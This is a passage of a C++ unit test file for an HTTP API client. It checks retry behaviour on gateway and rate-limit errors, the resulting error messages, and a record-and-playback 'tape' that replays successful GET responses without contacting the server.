  // is capped: "86400" gives 10 s. A POST answered 502 is not repeated, since the gateway may
  // already have passed it on.
  const struct {
    const char* method;
    int status;
    std::string retryAfter;
    bool retried;
    const char* notice;
  } cases[] = {
      {"GET", 503, "", true, "the server answered 503; trying again in 1 s (attempt 2 of 4)"},
      {"GET", 502, "", true, "the server answered 502; trying again in 1 s (attempt 2 of 4)"},
      {"GET", 504, "", true, "the server answered 504; trying again in 1 s (attempt 2 of 4)"},
      {"GET", 429, "3", true, "the server answered 429; trying again in 3 s (attempt 2 of 4)"},
      {"GET", 429, "86400", true, "the server answered 429; trying again in 10 s (attempt 2 of 4)"},
      {"POST", 503, "", true, "the server answered 503; trying again in 1 s (attempt 2 of 4)"},
      {"PUT", 429, "", true, "the server answered 429; trying again in 1 s (attempt 2 of 4)"},
      {"POST", 502, "", false, ""},
      {"DELETE", 504, "", false, ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.method) + " " + std::to_string(c.status));
    service.clearOverrides();
    service.clearRequests();
    service.override(c.method, "/api/things", FailFirst(1, c.status, c.retryAfter));
    Client client = make();
    std::vector<std::string> notices;
    client.Notice = [&](std::string_view line) { notices.emplace_back(line); };
    Thing thing{"x", 1}, out;
    Reply r = std::string(c.method) == "GET" ? client.call("GET", "/things", nullptr, &out)
                                             : client.call(c.method, "/things", &thing, &out);
    EXPECT_EQ(r.ok(), c.retried) << (r ? "" : r.error().message());
    EXPECT_EQ(service.requests().size(), c.retried ? 2u : 1u);
    EXPECT_EQ(notices, c.retried ? std::vector<std::string>{c.notice} : std::vector<std::string>{});
    // A call that was not retried reports a single answer, so its message has no attempt count,
    // unlike the "each of 4 attempts" seen after repeated failures.
    if (!c.retried) {
      EXPECT_TRUE(r.uncertain);  // a gateway's failure says nothing of the server behind it
      EXPECT_EQ(r.error().message(),
                service.URL() + " (or a proxy in front of it) answered " + std::to_string(c.status));
      ASSERT_NE(r.error().as<Error>(), nullptr);
      EXPECT_EQ(r.error().as<Error>()->Status, c.status);
      EXPECT_TRUE(serverUnavailable(r.error()));
    }
  }

  // Retries off: one request, the status in our words.
  service.clearOverrides();
  service.clearRequests();
  service.override("GET", "/api/things", FailFirst(1, 503));
  Client client = make();
  client.Retry.attempts = 1;
  Reply r = client.call("GET", "/things", nullptr, nullptr);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().message(), service.URL() + " (or a proxy in front of it) answered 503");
  EXPECT_EQ(service.requests().size(), 1u);
}

// A tape records the successful GETs exactly as answered, and played back answers them alone:
// nothing reaches the server, a GET it does not hold and any write fail.
TEST_F(ClientTest, ATapeRecordsSuccessfulReadsAndPlaysThemBackWithoutTheServer) {
  // The space after the comma would be lost if the body were decoded and encoded again, so the
  // check on the tape's Body below shows that the received bytes are stored.
  Answer("GET", "/api/things/1", respond(200, R"({"name":"one", "count":1})"));
  Answer("GET", "/api/things/2", errorReply(503, "busy", "try later"));
  Client client = make("t");
  client.Retry.attempts = 1;  // the 503 is answered once
  // A new tape records. The client holds it by shared pointer, so the same object can be switched
  // to playback later.
  client.tape = std::make_shared<Tape>();
  Thing thing;
  ASSERT_TRUE(client.call("GET", "/things/1", nullptr, &thing));
  EXPECT_FALSE(client.call("GET", "/things/2", nullptr, &thing));
  (void)client.call("PUT", "/things/1", &thing, nullptr);  // a write is never recorded
  // Of the three calls only the first is kept: the second was answered 503 and the third is a
  // write. The path is stored as the caller gave it, without "/api".
  ASSERT_EQ(client.tape->answers.size(), 1u);
  EXPECT_EQ(client.tape->answers[0].Path, "/things/1");
  EXPECT_EQ(client.tape->answers[0].Body, R"({"name":"one", "count":1})");

  const size_t sent = service.requests().size();
  // From here on the client answers from the tape. /things/2 was requested while recording but
  // failed, so it is missing and gives kNotOnTape, not the server's old 503.
  client.tape->mode = Tape::Mode::kPlay;
  Thing played;
  ASSERT_TRUE(client.call("GET", "/things/1", nullptr, &played));
  EXPECT_EQ(played.Name, "one");
  const Reply missing = client.call("GET", "/things/2", nullptr, &played);
  ASSERT_FALSE(missing);
  EXPECT_TRUE(missing.error().is(kNotOnTape));
  EXPECT_EQ(missing.error().message(), "the saved copy holds no answer for /things/2");
  EXPECT_FALSE(client.call("PUT", "/things/1", &thing, nullptr));
  EXPECT_EQ(service.requests().size(), sent);
}

}  // namespace
}  // namespace bk::api
